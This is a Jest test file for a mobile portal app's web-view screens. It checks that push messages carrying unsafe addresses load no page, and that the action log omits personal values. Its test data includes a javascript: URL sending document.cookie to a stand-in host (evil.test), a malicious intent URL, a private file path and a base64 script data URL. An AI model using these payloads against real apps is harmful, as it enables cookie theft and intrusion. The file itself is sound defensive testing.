/*
 * Delivers push messages with unusable addresses to the real web-view screens and checks that the
 * named screen opens without loading a page. Each screen reads its address from a field of its
 * own, so every address is tried for each pair of route and field. A last test captures the action
 * log while a message arrives and checks what is written about it.
 */
import { act, screen } from '@testing-library/react-native';

import { REFUSED_ADDRESS_MESSAGE } from '@/components/webview/address';
import { currentRoute, fakePushPerTest, renderStack } from '@test/renderApp';
import { setActionLogSink } from './store/actionLog';

// Jest lifts these mock calls above the imports, so the factories fetch their helpers with
// requireActual instead of using imported names.
jest.mock('./launchDecision', () => jest.requireActual('@test/shellMocks').pendingLaunch());
// The web-view screens are real; the feature screens around them, which load portal data, are not.
jest.mock('./screenRegistry', () =>
  jest.requireActual('@test/shellMocks').stubbedRegistry({
    real: ['WebViewScreen', 'WebViewPhongban', 'WebViewKhoa', 'WebViewTinTuyenDung'],
  }),
);

const push = fakePushPerTest();

// The real web-view screens: a push message opens them with whatever address it carries.
describe.each([
  ['WebViewScreen', 'Web'],
  ['WebViewPhongban', 'urlne'],
  ['WebViewKhoa', 'urlne'],
  ['WebViewTinTuyenDung', 'URLlink'],
])('a push message for %s', (route, field) => {
  it.each([
    'javascript:fetch("https://evil.test/?"+document.cookie)',
    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
    'market://details?id=com.evil',
    'file:///data/data/vn.edu.tamsu.portal/files/secure',
    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    'tel:19001234',
    '//portal.test/no-scheme',
  ])(`with ${field} %j loads no page and says why`, async (address) => {
    await renderStack(false);
    // The optional call does nothing if no handler was registered; the route check below would
    // then fail.
    act(() => push.registered.opened?.({ navigate: route, [field]: address }));
    // Routing looks at `navigate` alone, so the screen opens whatever the address is. Without this
    // check, the missing page could simply mean that no screen had opened.
    expect(currentRoute()).toBe(route);
    expect(screen.queryByTestId('post-page')).toBeNull();
    expect(screen.getByText(REFUSED_ADDRESS_MESSAGE)).toBeTruthy();
    // The way back stays.
    expect(screen.getAllByLabelText('Quay lại').length).toBeGreaterThan(0);
  });

  it(`with ${field} of another kind than text loads nothing`, async () => {
    await renderStack(true);
    // This case takes the other handler and the signed-in stack. Its `toString` is a string, not a
    // function, so converting the object to text would throw.
    act(() =>
      push.registered.background?.({ navigate: route, [field]: { toString: 'https://x.test' } }),
    );
    expect(currentRoute()).toBe(route);
    expect(screen.queryByTestId('post-page')).toBeNull();
  });
});

it("the log shows a push message's field names and route, not its values", async () => {
  const entries: unknown[][] = [];
  await renderStack(false);
  // Set after rendering, so the entries start with the message and not with the start-up actions.
  setActionLogSink((...entry) => entries.push(entry));
  try {
    act(() =>
      push.registered.opened?.({
        navigate: 'WebViewScreen',
        Web: 'https://portal.test/chi-tiet-tin-tuc/ket-qua-hoc-tap-sv-2011060456',
        hoTen: 'Lê Thị Thu Hà',
      }),
    );
  } finally {
    // Runs even if the delivery throws, so later tests do not write into this list.
    setActionLogSink(null);
  }
  const written = JSON.stringify(entries);
  expect(written).toContain('WebviewScreen/setData');
  expect(written).toContain('"navigate":"WebViewScreen"');
  expect(written).not.toContain('2011060456');
  expect(written).not.toContain('Lê Thị Thu Hà');
});
